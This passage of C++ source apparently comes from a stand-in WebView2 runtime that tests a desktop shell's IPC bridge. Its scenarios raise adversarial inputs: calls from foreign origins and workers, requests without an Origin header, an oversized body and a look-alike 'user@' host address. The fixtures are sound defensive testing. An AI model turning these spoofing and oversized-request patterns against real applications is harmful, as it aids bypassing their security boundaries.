  bool answers(REFIID iid) const override {
    return iid == __uuidof(IUnknown) ||
           iid == __uuidof(ICoreWebView2AcceleratorKeyPressedEventArgs) ||
           iid == __uuidof(ICoreWebView2AcceleratorKeyPressedEventArgs2);
  }

 private:
  COREWEBVIEW2_KEY_EVENT_KIND kind_;
  UINT key_;
  BOOL handled_ = FALSE;
  BOOL browser_keys_;
};

class Controller;
std::vector<Controller*> controllers;  // in creation order, beside web_views

class Controller final : public Com<UnimplementedICoreWebView2Controller, ICoreWebView2Controller> {
 public:
  explicit Controller(ComPtr<WebView> web_view) : web_view_(std::move(web_view)) {
    controllers.push_back(this);
  }
  ~Controller() override { std::erase(controllers, this); }
  int number() const { return web_view_->number(); }
  // AcceleratorKeyPressed "runs when an accelerator key or key combo is pressed or released
  // while the WebView is focused".
  HRESULT STDMETHODCALLTYPE
  add_AcceleratorKeyPressed(ICoreWebView2AcceleratorKeyPressedEventHandler* handler,
                            EventRegistrationToken* token) override {
    if (HRESULT refused = usable("add_AcceleratorKeyPressed"); FAILED(refused)) return refused;
    return key_handlers_.add(handler, token);
  }
  HRESULT STDMETHODCALLTYPE remove_AcceleratorKeyPressed(EventRegistrationToken token) override {
    STAND_IN_CHECK_THREAD();
    return key_handlers_.remove(token);
  }
  HRESULT STDMETHODCALLTYPE add_ZoomFactorChanged(
      ICoreWebView2ZoomFactorChangedEventHandler* handler, EventRegistrationToken* token) override {
    if (HRESULT refused = usable("add_ZoomFactorChanged"); FAILED(refused)) return refused;
    return zoom_handlers_.add(handler, token);
  }
  HRESULT STDMETHODCALLTYPE remove_ZoomFactorChanged(EventRegistrationToken token) override {
    STAND_IN_CHECK_THREAD();
    return zoom_handlers_.remove(token);
  }
  HRESULT STDMETHODCALLTYPE get_ZoomFactor(double* factor) override {
    if (HRESULT refused = usable("get_ZoomFactor"); FAILED(refused)) return refused;
    *factor = zoom_;
    return S_OK;
  }
  // "When [the zoom factor] is modified using the ZoomFactor property, the internal zoom factor
  // is updated immediately and no ZoomFactorChanged event is triggered."
  HRESULT STDMETHODCALLTYPE put_ZoomFactor(double factor) override {
    if (HRESULT refused = usable("put_ZoomFactor"); FAILED(refused)) return refused;
    if (!(factor > 0)) return E_INVALIDARG;
    zoom_ = factor;
    char text[32];
    std::snprintf(text, sizeof text, "%.4g", factor);
    record("zoom_factor", {{"view", std::to_string(number())}, {"value", text}});
    return S_OK;
  }

  // A key pressed with Ctrl held, while the web view has the focus: the thread's keyboard state
  // says Ctrl is down while the handlers run. Unless a handler took the key, it goes to the
  // runtime, which zooms by itself while IsZoomControlEnabled is on ("the user is able to
  // impact the zoom of the WebView"), or else to the page.
  void press_with_control(UINT key) { press(key, {true, false, false}, "runtime_zoom"); }

  // A key pressed with `held` modifiers while the web view has the focus (with Alt a system
  // key, as Windows sends it). `runtime_does` names what the runtime's own handling of the key
  // does ("runtime_zoom" for the zoom keys, "runtime_find" ...), or is empty for a key that is
  // none of the browser's. "For browser accelerator keys, when an accelerator key is pressed,
  // the propagation and processing order is: 1. A CoreWebView2Controller.AcceleratorKeyPressed
  // event is raised 2. WebView2 browser feature accelerator key handling 3. Web Content
  // Handling"; "When the key is marked as handled anywhere along the path, the event
  // propagation stops, and web content will not receive the key"; with
  // IsBrowserAcceleratorKeyEnabled FALSE "the browser will skip the WebView2 browser feature
  // accelerator key handling process, but the event propagation continues, and web content
  // will receive the key combination."
  struct Held {
    bool control, shift, alt;
  };
  void press(UINT key, Held held, std::string_view runtime_does) {
    BYTE before[256] = {};
    GetKeyboardState(before);
    BYTE pressed[256];
    std::memcpy(pressed, before, sizeof pressed);
    if (held.control) pressed[VK_CONTROL] = pressed[VK_LCONTROL] = 0x80;
    if (held.shift) pressed[VK_SHIFT] = pressed[VK_LSHIFT] = 0x80;
    if (held.alt) pressed[VK_MENU] = pressed[VK_LMENU] = 0x80;
    SetKeyboardState(pressed);
    auto args = make<AcceleratorKeyArgs>(held.alt ? COREWEBVIEW2_KEY_EVENT_KIND_SYSTEM_KEY_DOWN
                                                  : COREWEBVIEW2_KEY_EVENT_KIND_KEY_DOWN,
                                         key, web_view_->browser_keys());
    for (auto& handler : key_handlers_.current()) handler->Invoke(this, args.Get());
    SetKeyboardState(before);
    std::string goes_to = "page";
    if (args->handled())
      goes_to = "shell";
    else if (!runtime_does.empty() && args->browser_keys() &&
             (runtime_does != "runtime_zoom" || web_view_->zoom_control()))
      goes_to = runtime_does;
    std::string modifiers;
    for (auto [on, name] : {std::pair{held.control, "ctrl+"}, std::pair{held.shift, "shift+"},
                            std::pair{held.alt, "alt+"}})
      if (on) modifiers += name;
    record("accelerator_key", {{"view", std::to_string(number())},
                               {"key", std::to_string(key)},
                               {"modifiers", json_text(modifiers)},
                               {"handled", args->handled() ? "true" : "false"},
                               {"goes_to", json_text(goes_to)}});
  }
  // The person zooms with Ctrl and the mouse wheel: with IsZoomControlEnabled on, the runtime
  // changes the zoom and raises ZoomFactorChanged ("due to the user manually modifying the
  // zoom"); with it off, nothing changes.
  void zoom_by_the_user(double factor) {
    if (!web_view_->zoom_control()) {
      record("user_zoom", {{"view", std::to_string(number())}, {"changed", "false"}});
      return;
    }
    zoom_ = factor;
    record("user_zoom", {{"view", std::to_string(number())}, {"changed", "true"}});
    for (auto& handler : zoom_handlers_.current()) handler->Invoke(this, nullptr);
  }
  HRESULT STDMETHODCALLTYPE get_CoreWebView2(ICoreWebView2** web_view) override {
    if (HRESULT refused = usable("get_CoreWebView2"); FAILED(refused)) return refused;
    *web_view = ComPtr<ICoreWebView2>(web_view_.Get()).Detach();
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE put_Bounds(RECT bounds) override {
    if (HRESULT refused = usable("put_Bounds"); FAILED(refused)) return refused;
    record("bounds", {{"view", std::to_string(web_view_->number())},
                      {"width", std::to_string(bounds.right - bounds.left)},
                      {"height", std::to_string(bounds.bottom - bounds.top)}});
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE put_IsVisible(BOOL) override { return usable("put_IsVisible"); }
  HRESULT STDMETHODCALLTYPE MoveFocus(COREWEBVIEW2_MOVE_FOCUS_REASON reason) override {
    if (HRESULT refused = usable("MoveFocus"); FAILED(refused)) return refused;
    record("move_focus", {{"view", std::to_string(web_view_->number())},
                          {"reason", std::to_string(static_cast<int>(reason))}});
    return S_OK;
  }
  // "Tells WebView that the main WebView parent (or any ancestor) HWND moved."
  HRESULT STDMETHODCALLTYPE NotifyParentWindowPositionChanged() override {
    if (HRESULT refused = usable("NotifyParentWindowPositionChanged"); FAILED(refused))
      return refused;
    record("parent_moved", {{"view", std::to_string(web_view_->number())}});
    return S_OK;
  }
  // Close "closes the WebView and cleans up the underlying browser instance"; "after running
  // Close, all methods fail and event handlers stop running". Close itself may come again.
  HRESULT STDMETHODCALLTYPE Close() override {
    STAND_IN_CHECK_THREAD();
    if (closed_) return S_OK;
    closed_ = true;
    key_handlers_.clear();
    zoom_handlers_.clear();
    web_view_->close();
    record("controller_closed", {{"view", std::to_string(web_view_->number())}});
    return S_OK;
  }

 private:
  HRESULT usable(const char* call) {
    if (HRESULT refused = check_thread(call); FAILED(refused)) return refused;
    const bool exited = browser_exited(web_view_->belonging().environment);
    if (!closed_ && !exited) return S_OK;
    record("violation", {{"rule", json_text(closed_ ? "call after the controller was closed"
                                                    : "call after the browser process exited")},
                         {"call", json_text(call)},
                         {"result", json_text("0x8007139f")}});
    return HRESULT_FROM_WIN32(ERROR_INVALID_STATE);
  }
  ComPtr<WebView> web_view_;
  bool closed_ = false;
  double zoom_ = 1.0;
  Handlers<ICoreWebView2AcceleratorKeyPressedEventHandler> key_handlers_;
  Handlers<ICoreWebView2ZoomFactorChangedEventHandler> zoom_handlers_;
};

// The zoom keys, each pressed with Ctrl, one after another from the message loop.
constexpr UINT ZOOM_KEYS[] = {VK_OEM_PLUS, VK_ADD, VK_OEM_MINUS, VK_SUBTRACT, '0', VK_NUMPAD0};

Controller* controller_numbered(int view) {
  for (Controller* controller : controllers)
    if (controller->number() == view) return controller;
  return nullptr;
}

void play_zoom_keys(int view) {
  for (std::size_t at = 0; at < std::size(ZOOM_KEYS); ++at)
    later(static_cast<UINT>(20 * at), [view, at]() {
      if (Controller* controller = controller_numbered(view))
        controller->press_with_control(ZOOM_KEYS[at]);
      if (at + 1 == std::size(ZOOM_KEYS)) record("zoom_keys_played", {});
    });
}

// The browser's keys that the runtime answers itself while AreBrowserAcceleratorKeysEnabled is
// on: "Ctrl-F and F3 for Find on Page", "Ctrl-R and F5 for Reload" (with Ctrl or Shift: without
// the cache), and "Special keys for browser functions, such as Back, Forward"; the list is
// "including but not limited to", and the stand-in counts Alt with the arrow keys among them,
// as the browser it comes from goes back and forward with them.
struct BrowserKey {
  UINT key;
  Controller::Held held;
  std::string_view runtime_does;
};
constexpr BrowserKey BROWSER_KEYS[] = {
    {'F', {true, false, false}, "runtime_find"},
    {VK_F3, {false, false, false}, "runtime_find"},
    {VK_F3, {false, true, false}, "runtime_find"},
    {VK_LEFT, {false, false, true}, "runtime_history"},
    {VK_RIGHT, {false, false, true}, "runtime_history"},
    {VK_BROWSER_BACK, {false, false, false}, "runtime_history"},
    {VK_BROWSER_FORWARD, {false, false, false}, "runtime_history"},
    {'R', {true, false, false}, "runtime_reload"},
    {VK_F5, {true, false, false}, "runtime_reload"},
    {VK_F5, {false, true, false}, "runtime_reload"},
    {'R', {true, true, false}, "runtime_reload"},
    {VK_F5, {false, false, false}, "runtime_reload"},
};

// Every browser key, one after another from the message loop; `reload_last_only`: of the
// reload keys only the last (F5), since the page it leaves may be gone before a second one.
void play_browser_keys(int view, bool reload_last_only) {
  std::vector<BrowserKey> keys;
  for (std::size_t at = 0; at < std::size(BROWSER_KEYS); ++at)
    if (!reload_last_only || BROWSER_KEYS[at].runtime_does != "runtime_reload" ||
        at + 1 == std::size(BROWSER_KEYS))
      keys.push_back(BROWSER_KEYS[at]);
  for (std::size_t at = 0; at < keys.size(); ++at)
    later(static_cast<UINT>(20 * at), [view, at, keys]() {
      if (Controller* controller = controller_numbered(view))
        controller->press(keys[at].key, keys[at].held, keys[at].runtime_does);
      if (at + 1 == keys.size()) record("browser_keys_played", {});
    });
}

void play_zoom_by_the_user(int view) {
  if (Controller* controller = controller_numbered(view)) controller->zoom_by_the_user(1.25);
}

class ControllerOptions final
    : public Com<UnimplementedICoreWebView2ControllerOptions, ICoreWebView2ControllerOptions> {
 public:
  HRESULT STDMETHODCALLTYPE put_IsInPrivateModeEnabled(BOOL value) override {
    STAND_IN_CHECK_THREAD();
    in_private = value;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_IsInPrivateModeEnabled(BOOL* value) override {
    STAND_IN_CHECK_THREAD();
    *value = in_private;
    return S_OK;
  }
  // "ProfileName ... is only allowed to contain the following ASCII characters. It has a
  // maximum length of 64 characters excluding the null-terminator": a-z, A-Z, 0-9 and
  // #@$()+-_~. and space, not ending with a period or a space. Anything else: E_INVALIDARG.
  HRESULT STDMETHODCALLTYPE put_ProfileName(LPCWSTR value) override {
    STAND_IN_CHECK_THREAD();
    const std::wstring name = value ? value : L"";
    bool valid =
        name.size() <= 64 && (name.empty() || (name.back() != L'.' && name.back() != L' '));
    for (wchar_t c : name)
      valid = valid &&
              ((c >= L'a' && c <= L'z') || (c >= L'A' && c <= L'Z') || (c >= L'0' && c <= L'9') ||
               std::wstring(L"#@$()+-_~. ").find(c) != std::wstring::npos);
    if (!valid) return E_INVALIDARG;
    profile_name = name;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_ProfileName(LPWSTR* value) override {
    STAND_IN_CHECK_THREAD();
    *value = co_string(profile_name);
    return S_OK;
  }
  BOOL in_private = FALSE;
  std::wstring profile_name;
};

class Environment final
    : public Com<UnimplementedICoreWebView2Environment10, ICoreWebView2Environment10> {
 public:
  explicit Environment(int number) : number_(number) {}
  HRESULT STDMETHODCALLTYPE CreateCoreWebView2Controller(
      HWND parent, ICoreWebView2CreateCoreWebView2ControllerCompletedHandler* handler) override {
    STAND_IN_CHECK_THREAD();
    return create(parent, nullptr, handler);
  }
  HRESULT STDMETHODCALLTYPE
  CreateCoreWebView2ControllerOptions(ICoreWebView2ControllerOptions** options) override {
    STAND_IN_CHECK_THREAD();
    *options = make<ControllerOptions>().Detach();
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE CreateCoreWebView2ControllerWithOptions(
      HWND parent, ICoreWebView2ControllerOptions* options,
      ICoreWebView2CreateCoreWebView2ControllerCompletedHandler* handler) override {
    STAND_IN_CHECK_THREAD();
    return create(parent, options, handler);
  }
  HRESULT STDMETHODCALLTYPE
  CreateWebResourceResponse(IStream* content, int status, LPCWSTR reason, LPCWSTR headers,
                            ICoreWebView2WebResourceResponse** response) override {
    STAND_IN_CHECK_THREAD();
    // The creation gives an HRESULT; the scenario "unanswerable-requests" makes it fail.
    if (failing_response_creations > 0) {
      --failing_response_creations;
      *response = nullptr;
      record("response_creation_failed", {{"status", std::to_string(status)}});
      return E_OUTOFMEMORY;
    }
    *response =
        make<Response>(content, status, reason ? reason : L"", headers ? headers : L"").Detach();
    return S_OK;
  }

 protected:
  bool answers(REFIID iid) const override {
    return iid == __uuidof(IUnknown) || iid == __uuidof(ICoreWebView2Environment) ||
           iid == __uuidof(ICoreWebView2Environment2) ||
           iid == __uuidof(ICoreWebView2Environment3) ||
           iid == __uuidof(ICoreWebView2Environment4) ||
           iid == __uuidof(ICoreWebView2Environment5) ||
           iid == __uuidof(ICoreWebView2Environment6) ||
           iid == __uuidof(ICoreWebView2Environment7) ||
           iid == __uuidof(ICoreWebView2Environment8) ||
           iid == __uuidof(ICoreWebView2Environment9) ||
           iid == __uuidof(ICoreWebView2Environment10);
  }

 private:
  int number_;
  HRESULT create(HWND parent, ICoreWebView2ControllerOptions* options,
                 ICoreWebView2CreateCoreWebView2ControllerCompletedHandler* done) {
    if (!done) return E_POINTER;
    // After its browser process exited the environment can create nothing: "the app has to
    // recreate" the environment (and its controllers) to recover.
    if (browser_exited(number_)) {
      record("violation", {{"rule", json_text("controller asked of an environment whose browser "
                                              "process exited")},
                           {"call", json_text("CreateCoreWebView2Controller")},
                           {"result", json_text("0x8007139f")}});
      return HRESULT_FROM_WIN32(ERROR_INVALID_STATE);
    }
    BOOL in_private = FALSE;
    LPWSTR profile = nullptr;
    if (options) {
      options->get_IsInPrivateModeEnabled(&in_private);
      options->get_ProfileName(&profile);
    }
    const std::string profile_name = w(profile);
    CoTaskMemFree(profile);
    const int number = static_cast<int>(web_views.size()) + 1;
    parents.push_back(parent);
    const bool fails = number == 1 && scenario_active("controller-creation-failed");
    record("controller_requested", {{"view", std::to_string(number)},
                                    {"environment", std::to_string(number_)},
                                    {"with_options", options ? "true" : "false"},
                                    {"in_private", in_private ? "true" : "false"},
                                    {"profile_name", json_text(profile_name)},
                                    {"parent_is_window", IsWindow(parent) ? "true" : "false"}});
    ComPtr<ICoreWebView2CreateCoreWebView2ControllerCompletedHandler> handler(done);
    // "WebView creation fails with HRESULT_FROM_WIN32(ERROR_INVALID_STATE) if a running
    // instance using the same user data folder exists, and the Environment objects have
    // different EnvironmentOptions". Whether the call or its completion says so is not
    // documented: here the call refuses at once, and the completion never comes.
    if (number == 1 && scenario_active("controller-options-mismatch")) {
      web_views.push_back(nullptr);
      record("controller_creation_refused", {{"view", "1"}, {"result", json_text("0x8007139f")}});
      later(10, close_every_window_after_the_message_box);
      return HRESULT_FROM_WIN32(ERROR_INVALID_STATE);
    }
    if (fails) {
      // The creation's completion carries its result: a failure HRESULT and no controller
      // (for example when the browser process cannot start the web view).
      web_views.push_back(nullptr);
      later(10, [handler]() {
        record("controller_creation_failed", {{"view", "1"}});
        handler->Invoke(E_FAIL, nullptr);
        close_every_window_after_the_message_box();
      });
      return S_OK;
    }
    auto web_view =
        make<WebView>(number, Belonging{number_, in_private != FALSE, to_wide(profile_name)});
    web_views.push_back(web_view.Get());
    auto controller = make<Controller>(web_view);
    later(10, [handler, controller]() { handler->Invoke(S_OK, controller.Get()); });
    return S_OK;
  }
};

// ---- the scenario ----------------------------------------------------------------------------

// The invoke key as the shell filled it into its transport script.
std::string invoke_key_of(const WebView& web_view) {
  const std::string marker = "const invokeKey = \"";
  for (const auto& script : web_view.scripts()) {
    auto at = script.find(marker);
    if (at == std::string::npos) continue;
    at += marker.size();
    return script.substr(at, script.find('"', at) - at);
  }
  return {};
}

std::wstring origin_of(const std::wstring& address) {
  auto scheme_end = address.find(L"://");
  if (scheme_end == std::wstring::npos) return address;
  auto path = address.find(L'/', scheme_end + 3);
  return path == std::wstring::npos ? address : address.substr(0, path);
}

void close_every_window() {
  record("closing_windows", {{"count", std::to_string(parents.size())}});
  for (HWND parent : parents)
    if (IsWindow(parent)) PostMessageW(parent, WM_CLOSE, 0, 0);
}

// Whether a dialog box (such as a message box) is open on the loop thread.
bool dialog_box_open() {
  bool open = false;
  EnumThreadWindows(
      GetCurrentThreadId(),
      [](HWND window, LPARAM found) -> BOOL {
        wchar_t name[16] = {};
        GetClassNameW(window, name, 16);
        if (IsWindowVisible(window) && wcscmp(name, L"#32770") == 0)
          *reinterpret_cast<bool*>(found) = true;
        return TRUE;
      },
      reinterpret_cast<LPARAM>(&open));
  return open;
}

// After a failure the shell reports to the person: every window is closed once the message box
// has been shown and dismissed (the test presses its OK), so the run ends as a person ends it. A
// shell that shows no box within 50 looks (about 10 s) has its windows closed all the same.
void close_every_window_after_the_message_box() {
  auto look = std::make_shared<std::function<void(int, bool)>>();
  *look = [look](int looks, bool seen) {
    later(200, [look, looks, seen]() {
      const bool open = dialog_box_open();
      if ((seen && !open) || (!seen && !open && looks >= 50)) {
        record("message_box_seen", {{"seen", seen ? "true" : "false"}});
        close_every_window();
        *look = nullptr;
        return;
      }
      (*look)(looks + 1, seen || open);
    });
  };
  (*look)(0, false);
}

// A second private window, from the same page: it must not share the first one's profile.
void open_second_private_window(WebView* main_view, const std::wstring& origin,
                                const std::wstring& key) {
  record("raise", {{"what", json_text("second_private_window")}});
  main_view->raise_resource_request(make<Request>(
      L"POST", L"http://ipc.localhost/open_impersonation_window",
      HeaderList{{L"Content-Type", L"application/json"},
                 {L"Origin", origin},
                 {L"Tarmel-Callback", L"31"},
                 {L"Tarmel-Error", L"32"},
                 {L"Tarmel-Invoke-Key", key}},
      std::string(
          R"({"url":"https://example.org/dritt","label":"dritt","title":"Drittfenster"})")));
}

void play_request_scenario();
void play_local_content_calls();
void play_opener_calls();
void play_unanswerable_requests();
void play_day_cycles();

// A posted call as the transport sends it from a document: with that document's id in its
// options.
std::wstring with_document_id(const std::wstring& message, const std::wstring& id) {
  return message.substr(0, message.rfind(L'}')) + L",\"options\":{\"__TARMEL_DOCUMENT_ID__\":\"" +
         id + L"\"}}";
}

void start_scenario() {
  if (scenario_active("day-cycles")) return play_day_cycles();
  if (scenario_active("requests")) return play_request_scenario();
  if (scenario_active("local-content-calls")) return play_local_content_calls();
  if (scenario_active("opener-calls")) return play_opener_calls();
  if (scenario_active("unanswerable-requests")) return play_unanswerable_requests();
  WebView* main_view = web_views.front();
  const std::string key = invoke_key_of(*main_view);
  LPWSTR shown = nullptr;
  main_view->get_Source(&shown);
  const std::wstring document = shown ? shown : L"";
  CoTaskMemFree(shown);
  const std::wstring origin = origin_of(document);
  const std::wstring wkey = to_wide(key);

  // 1. A call over the "ipc" host from the ERP page: the program's own command.
  record("raise", {{"what", json_text("ipc_request")}});
  main_view->raise_resource_request(make<Request>(
      L"POST", L"http://ipc.localhost/open_impersonation_window",
      HeaderList{{L"Content-Type", L"application/json"},
                 {L"Origin", origin},
                 {L"Tarmel-Callback", L"11"},
                 {L"Tarmel-Error", L"12"},
                 {L"Tarmel-Invoke-Key", wkey}},
      std::string(
          R"({"url":"https://example.org/zweit","label":"zweit","title":"Zweitfenster"})")));

  later(300, [main_view, origin, wkey]() { open_second_private_window(main_view, origin, wkey); });

  // 2. Posted messages: from the shown ERP document, from a foreign document, from a frame.
  const std::wstring message =
      L"{\"cmd\":\"plugin:app|version\",\"callback\":21,\"error\":22,"
      L"\"payload\":{},\"__TARMEL_INVOKE_KEY__\":\"" +
      wkey + L"\"}";
  later(400, [main_view, document, message]() {
    record("raise", {{"what", json_text("message_from_shown_document")}});
    main_view->raise_message(document, with_document_id(message, main_view->document_id()));
  });
  later(800, [main_view, message]() {
    record("raise", {{"what", json_text("message_from_foreign_document")}});
    main_view->raise_message(L"https://fremd.example/seite", message);
  });
  // A frame's messages reach only the handlers registered on that frame's own object, which the
  // shell obtains through ICoreWebView2_4 (FrameCreated); the stand-in has none to deliver to.
  later(1200, []() { record("raise", {{"what", json_text("message_from_frame")}}); });
  // 3. Navigations that a page or a frame starts towards the shell's own hosts, and one elsewhere.
  later(1500, [main_view]() {
    record("raise", {{"what", json_text("page_navigations")}});
    main_view->raise_navigation(L"http://tarmel.localhost/", false);
    main_view->raise_navigation(L"http://ipc.localhost/open_impersonation_window", false);
    main_view->raise_navigation(L"http://tarmel.localhost/index.html", true);
    main_view->raise_navigation(L"https://example.org/elsewhere", false);
  });
  later(2000, close_every_window);
}

// ---- the request scenario (STAND_IN_SCENARIO=requests) --------------------------------------
// Requests to the "ipc" host in the forms the runtime documents, each raised after the shell
// answered the one before, then look-alike addresses of the shell's hosts.

// A POST to the "ipc" host carrying the bridge's headers; `origin` empty: no Origin header.
ComPtr<Request> ipc_call(const std::wstring& command, const std::wstring& origin,
                         const std::wstring& key, const std::wstring& content_type,
                         ComPtr<IStream> content) {
  HeaderList headers{{L"Content-Type", content_type},
                     {L"Tarmel-Callback", L"31"},
                     {L"Tarmel-Error", L"32"},
                     {L"Tarmel-Invoke-Key", key}};
  if (!origin.empty()) headers.emplace_back(L"Origin", origin);
  return make<Request>(L"POST", L"http://ipc.localhost/" + command, std::move(headers),
                       std::move(content));
}

ComPtr<IStream> text_stream(const std::string& text) {
  ComPtr<IStream> stream;
  stream.Attach(SHCreateMemStream(reinterpret_cast<const BYTE*>(text.data()),
                                  static_cast<UINT>(text.size())));
  return stream;
}

// A call as the transport posts it, with the invoke key.
std::wstring posted_call(const std::wstring& command, const std::wstring& key) {
  return L"{\"cmd\":\"" + command +
         L"\",\"callback\":41,\"error\":42,\"payload\":{},\"__TARMEL_INVOKE_KEY__\":\"" + key +
         L"\"}";
}

// One step of a scenario: its name, what it raises, and, where it needs the shell to have done
// something first, when it is ready (looked at every 100 ms, for up to a minute).
struct Step {
  std::string name;
  std::function<void()> raise;
  std::function<bool()> ready = nullptr;
};

// Plays `steps` one after another, each recorded as a "raise" of its name, then closes every
// window. Each step is played a while after the one before has run (a step that keeps the loop
// busy does not make the next ones fall due together).
void play_steps(std::vector<Step> steps) {
  auto shared = std::make_shared<const std::vector<Step>>(std::move(steps));
  auto play = std::make_shared<std::function<void(std::size_t, int)>>();
  *play = [shared, play](std::size_t next, int looks) {
    if (next == shared->size()) return later(400, close_every_window);
    later(looks == 0 ? 400 : 100, [shared, play, next, looks]() {
      const Step& step = (*shared)[next];
      if (step.ready && !step.ready() && looks < 600) return (*play)(next, looks + 1);
      record("raise", {{"what", json_text(step.name)}});
      step.raise();
      (*play)(next + 1, 0);
    });
  };
  (*play)(0, 0);
}

// Whether the shell has made web views for `count` windows and every one of them filters
// requests.
bool windows_serving(std::size_t count) {
  if (web_views.size() < count) return false;
  for (WebView* web_view : web_views)
    if (!web_view || !web_view->filtered()) return false;
  return true;
}

// A request of a worker of `kind`: raised on the web views of the main web view's environment
// that filter it.
void raise_worker_call(ComPtr<Request> request,
                       COREWEBVIEW2_WEB_RESOURCE_REQUEST_SOURCE_KINDS kind) {
  web_views.front()->raise_resource_request(std::move(request), {kind, false});
}

// A body larger than the shell's cap of 64 MiB by far.
constexpr std::uint64_t OVERSIZED_BODY_BYTES = 80ull * 1024 * 1024;

void play_request_scenario() {
  WebView* main_view = web_views.front();
  const std::wstring key = to_wide(invoke_key_of(*main_view));
  LPWSTR shown = nullptr;
  main_view->get_Source(&shown);
  const std::wstring document = shown ? shown : L"";
  CoTaskMemFree(shown);
  const std::wstring origin = origin_of(document);
  const std::wstring json = L"application/json";
  const std::wstring impersonation = L"open_impersonation_window";
  const std::string window = R"({"url":"https://example.org/ohne","label":"ohne","title":"Ohne"})";

  const std::string second = R"({"url":"https://example.org/zweit","label":"zweit","title":"Z"})";
  const std::string third = R"({"url":"https://example.org/dritt","label":"dritt","title":"D"})";
  const std::wstring version = L"plugin%3Aapp%7Cversion";
  const std::wstring local = L"http://tarmel.localhost";
  auto oversized_released = std::make_shared<bool>(false);
  std::vector<Step> steps = {
      // Fetch sends a CORS preflight before a cross-origin request with custom headers: an
      // OPTIONS request without the custom headers' values, naming them instead.
      {"preflight",
       [=]() {
         main_view->raise_resource_request(make<Request>(
             L"OPTIONS", L"http://ipc.localhost/" + impersonation,
             HeaderList{{L"Origin", origin},
                        {L"Access-Control-Request-Method", L"POST"},
                        {L"Access-Control-Request-Headers",
                         L"content-type,tarmel-callback,tarmel-error,tarmel-invoke-key"}},
             ComPtr<IStream>()));
       }},
      // The runtime documents that an intercepted request may miss headers its network stack
      // adds later: Origin is one of them. DOCUMENT is the "main page including dedicated
      // workers, iframes and main script for shared workers": a call of the page, of a frame of
      // another origin and of a dedicated worker look alike but for the frame's origin.
      {"call_without_origin",
       [=]() {
         main_view->raise_resource_request(
             ipc_call(impersonation, L"", key, json, text_stream(window)));
       }},
      {"frame_call_without_origin",
       [=]() {
         main_view->raise_resource_request(
             ipc_call(impersonation, L"", key, json, text_stream(window)),
             {COREWEBVIEW2_WEB_RESOURCE_REQUEST_SOURCE_KINDS_DOCUMENT, true});
       }},
      {"dedicated_worker_call_without_origin",
       [=]() {
         main_view->raise_resource_request(
             ipc_call(impersonation, L"", key, json, text_stream(window)),
             {COREWEBVIEW2_WEB_RESOURCE_REQUEST_SOURCE_KINDS_DOCUMENT, false});
       }},
      // Two more windows (private ones), so that three web views of the environment serve.
      {"open_two_windows",
       [=]() {
         main_view->raise_resource_request(
             ipc_call(impersonation, origin, key, json, text_stream(second)));
         main_view->raise_resource_request(
             ipc_call(impersonation, origin, key, json, text_stream(third)));
       }},
      // Calls of a service and of a shared worker of the shell's own content, raised on every
      // web view that filters workers' requests, once all three windows serve. The command is
      // granted to local content in the main window only, which no worker is.
      {"service_worker_call",
       [=]() {
         raise_worker_call(ipc_call(version, local, key, json, text_stream("{}")),
                           COREWEBVIEW2_WEB_RESOURCE_REQUEST_SOURCE_KINDS_SERVICE_WORKER);
       },
       []() { return windows_serving(3); }},
      {"shared_worker_call",
       [=]() {
         raise_worker_call(ipc_call(version, local, key, json, text_stream("{}")),
                           COREWEBVIEW2_WEB_RESOURCE_REQUEST_SOURCE_KINDS_SHARED_WORKER);
       }},
      {"worker_call_without_origin",
       [=]() {
         main_view->raise_resource_request(
             ipc_call(L"plugin%3Aapp%7Cversion", L"", key, json, text_stream("{}")),
             {COREWEBVIEW2_WEB_RESOURCE_REQUEST_SOURCE_KINDS_SERVICE_WORKER, false});
       }},
      // get_Content gives no stream for a request whose body the runtime does not hand over.
      {"call_without_body_stream",
       [=]() {
         main_view->raise_resource_request(
             ipc_call(impersonation, origin, key, json, ComPtr<IStream>()));
       }},
      // A call that the page may make, with a body over the cap.
      {"oversized_body",
       [=]() {
         auto body = make<GeneratedBodyStream>(
             OVERSIZED_BODY_BYTES, [oversized_released](std::uint64_t bytes) {
               record("oversized_body_read", {{"bytes", std::to_string(bytes)}});
               *oversized_released = true;
             });
         main_view->raise_resource_request(ipc_call(
             impersonation, origin, key, L"application/octet-stream", ComPtr<IStream>(body.Get())));
       }},
      // The same body with no invoke key: refused on its headers.
      {"oversized_body_without_key",
       [=]() {
         auto body = make<GeneratedBodyStream>(OVERSIZED_BODY_BYTES, [](std::uint64_t bytes) {
           record("keyless_body_read", {{"bytes", std::to_string(bytes)}});
         });
         main_view->raise_resource_request(ipc_call(L"plugin%3Aapp%7Cversion", origin, L"",
                                                    L"application/octet-stream",
                                                    ComPtr<IStream>(body.Get())));
       },
       // Once the shell is done with the first body, so that each body's record lies within
       // its own step.
       [oversized_released]() { return *oversized_released; }},
      // Requests of a frame of another origin and of workers, to the shell's hosts.
      {"other_sources",
       [=]() {
         const RequestSource sources[] = {
             {COREWEBVIEW2_WEB_RESOURCE_REQUEST_SOURCE_KINDS_DOCUMENT, true},
             {COREWEBVIEW2_WEB_RESOURCE_REQUEST_SOURCE_KINDS_SHARED_WORKER, false},
             {COREWEBVIEW2_WEB_RESOURCE_REQUEST_SOURCE_KINDS_SERVICE_WORKER, false}};
         for (const RequestSource& source : sources)
           main_view->raise_resource_request(
               ipc_call(L"plugin%3Aapp%7Cversion", L"https://fremd.example", key, json,
                        text_stream("{}")),
               source);
       }},
      // The page goes to a look-alike of the shell's asset host (user info) and calls, as that
      // document, a command granted to the shell's own content only.
      {"look_alike_document",
       [=]() {
         main_view->page_navigates(L"http://user@tarmel.localhost/");
         later(50, [main_view, key]() {
           main_view->raise_message(L"http://user@tarmel.localhost/",
                                    with_document_id(posted_call(L"plugin:window|title", key),
                                                     main_view->document_id()));
         });
       }},
      // The page goes to another page of its origin; a message of the document it left arrives
      // after the new one has begun to load, then one of the new document.
      {"message_from_previous_document",
       [=]() {
         main_view->page_navigates(origin + L"/erp/patienten");
         const std::wstring previous = main_view->document_id();
         const std::wstring source = main_view->source();
         main_view->page_navigates(origin + L"/erp/patienten");
         later(50, [main_view, key, previous, source]() {
           main_view->raise_message(
               source, with_document_id(posted_call(L"plugin:app|version", key), previous));
         });
       }},
      {"message_from_shown_document",
       [=]() {
         main_view->raise_message(
             main_view->source(),
             with_document_id(posted_call(L"plugin:app|version", key), main_view->document_id()));
       }},
  };
